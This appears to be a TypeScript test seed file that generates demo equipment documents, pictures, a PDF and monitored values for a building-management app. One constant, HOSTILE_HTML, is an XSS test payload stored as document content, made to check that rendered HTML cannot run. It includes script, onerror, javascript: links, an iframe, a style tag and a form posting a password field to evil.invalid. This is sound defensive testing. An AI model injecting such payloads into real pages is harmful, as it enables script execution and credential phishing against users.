// Demo data of the building equipment beyond the register itself (which is
// the building's, server/seedBuilding.ts): linked documents (HTML, pictures,
// files) and monitored values. Made per back-end, so one test's data never
// leaks into another.

import { makePng } from './seed';
import { perBackend } from './perBackend';
import {
  BUILDING_EQUIPMENT,
  BUILDING_FACILITIES,
  EQUIPMENT_NAMES,
  EQUIPMENT_PICTURE_KEYS,
  FLOORS,
  type SeedEquipment,
  type SeedFacility,
} from './seedBuilding';

export {
  DEPARTMENTS,
  EQUIPMENT_CATEGORIES,
  FLOORS,
  IMPORTANCE,
  POSITIONS,
  STATUS_TEXTS,
  departmentName,
  type SeedEquipment,
  type SeedFacility,
} from './seedBuilding';

export interface SeedDocument {
  id: number;
  equipment_id: number;
  /** Category 1 to 6. */
  type: number;
  name: string;
  data_type: number;
  data_url: string[];
  content: string;
}

export interface SeedMonitored {
  name: string;
  position: string;
  equ_sid: string;
  cate_id: number;
}

const DOCUMENT_PICTURE_KEYS = ['images/docs/drawing1.png', 'images/docs/drawing2.png'] as const;
export const SPACE_PICTURE_KEY = 'images/space/floor1.png';
/** A real PDF in the object store, and a key the store does not hold (its download answers 404). */
export const DOCUMENT_PDF_KEY = 'files/docs/manual-chiller.pdf';
export const MISSING_FILE_KEY = 'files/docs/removed-manual.pdf';
export const PART_PICTURE_KEY = 'images/equipment/part1.png';

/** Markup that must never run or restyle the app once drawn. */
export const HOSTILE_HTML =
  '<h3>冷水机组操作规程</h3><p>开机前检查<b>冷却水</b>与<i>冷冻水</i>阀门。</p>' +
  '<script>window.__pwned = "script"</script>' +
  '<img src="" onerror="window.__pwned = \'onerror\'">' +
  '<a href="javascript:window.__pwned=\'link\'" data-test="doc-link">点此查看</a>' +
  '<style>body{display:none}</style>' +
  '<iframe src="javascript:parent.__pwned=\'frame\'"></iframe>' +
  '<form action="https://evil.invalid/"><input name="pwd"></form>' +
  '<p style="position:fixed;inset:0">停机后关闭电源。</p>';

/** A one-page PDF with a line of text, made as bytes. */
function makePdf(text: string): Buffer {
  const stream = `BT /F1 18 Tf 40 760 Td (${text.replace(/[()\\]/g, '')}) Tj ET`;
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /Font << /F1 4 0 R >> >> /Contents 5 0 R >>',
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
    `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`,
  ];
  let out = '%PDF-1.4\n';
  const offsets: number[] = [];
  objects.forEach((o, i) => {
    offsets.push(out.length);
    out += `${i + 1} 0 obj\n${o}\nendobj\n`;
  });
  const xref = out.length;
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const off of offsets) out += `${String(off).padStart(10, '0')} 00000 n \n`;
  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(out, 'latin1');
}

/** Every object the equipment screens show or download. */
export function equipmentObjects(): [string, string, Buffer][] {
  const png = (key: string, a: [number, number, number], b: [number, number, number]): [string, string, Buffer] => [key, 'image/png', makePng(48, 32, a, b)];
  return [
    png(EQUIPMENT_PICTURE_KEYS[0], [40, 110, 200], [120, 180, 240]),
    png(EQUIPMENT_PICTURE_KEYS[1], [30, 150, 110], [120, 210, 170]),
    png(EQUIPMENT_PICTURE_KEYS[2], [200, 120, 40], [240, 190, 110]),
    png(DOCUMENT_PICTURE_KEYS[0], [90, 90, 90], [200, 200, 200]),
    png(DOCUMENT_PICTURE_KEYS[1], [60, 60, 140], [170, 170, 230]),
    png(SPACE_PICTURE_KEY, [150, 60, 60], [230, 160, 160]),
    png(PART_PICTURE_KEY, [80, 80, 160], [180, 180, 240]),
    [DOCUMENT_PDF_KEY, 'application/pdf', makePdf('Chiller manual')],
  ];
}

function seedDocuments(): SeedDocument[] {
  const docs: SeedDocument[] = [];
  let id = 500;
  const add = (equipment_id: number, type: number, name: string, data_type: number, data_url: string[] = [], content = '') =>
    docs.push({ id: ++id, equipment_id, type, name, data_type, data_url, content });
  // Equipment 1, category 2 (列表文件): a page and more, of every data type.
  add(1, 2, '冷水机组操作规程', 1, [], HOSTILE_HTML);
  add(1, 2, '机组接线图', 2, [...DOCUMENT_PICTURE_KEYS]);
  add(1, 2, '冷水机组说明书', 3, [DOCUMENT_PDF_KEY, MISSING_FILE_KEY]);
  add(1, 2, '旧版资料（格式不明）', 4);
  for (let i = 1; i <= 8; i++) add(1, 2, `运行记录表 ${i}`, 1, [], `<p>第 ${i} 期运行记录。</p>`);
  // Other categories of equipment 1.
  add(1, 1, '机房平面图', 2, [DOCUMENT_PICTURE_KEYS[0]]);
  add(1, 3, '开机操作程序', 1, [], '<ol><li>检查电源</li><li>启动冷却泵</li><li>启动主机</li></ol>');
  add(1, 4, '厂商维护手册', 3, [DOCUMENT_PDF_KEY]);
  add(1, 5, '年度运行周期表', 1, [], '<table><tr><td>一月</td><td>保养</td></tr></table>');
  add(1, 6, '技术参数', 3, []);
  // A document of another equipment.
  add(2, 2, '冷却塔说明书', 3, [DOCUMENT_PDF_KEY]);
  return docs;
}

function seedMonitored(): SeedMonitored[] {
  const out: SeedMonitored[] = [];
  for (let i = 1; i <= 12; i++) out.push({ name: `配电柜 ${i}`, position: `B1 配电室 ${i}`, equ_sid: `PD${String(i).padStart(3, '0')}`, cate_id: 1 });
  for (let i = 1; i <= 6; i++)
    out.push({ name: EQUIPMENT_NAMES[i - 1], position: `${FLOORS[i % FLOORS.length]} 机房`, equ_sid: `EQU${String(i).padStart(3, '0')}`, cate_id: 2 });
  return out;
}

export const MONITOR_CATEGORIES = [
  { id: 1, category_name: '配电' },
  { id: 2, category_name: '暖通' },
  { id: 3, category_name: '给排水' },
];

export interface EquipmentSeed {
  equipment: SeedEquipment[];
  facilities: SeedFacility[];
  documents: SeedDocument[];
  monitored: SeedMonitored[];
}

/** The equipment data of one back-end (keyed by its core), made on first use. */
export const equipmentOf = perBackend((): EquipmentSeed => ({
  equipment: BUILDING_EQUIPMENT.map((e) => ({ ...e })),
  facilities: BUILDING_FACILITIES.map((f) => ({ ...f })),
  documents: seedDocuments(),
  monitored: seedMonitored(),
}));
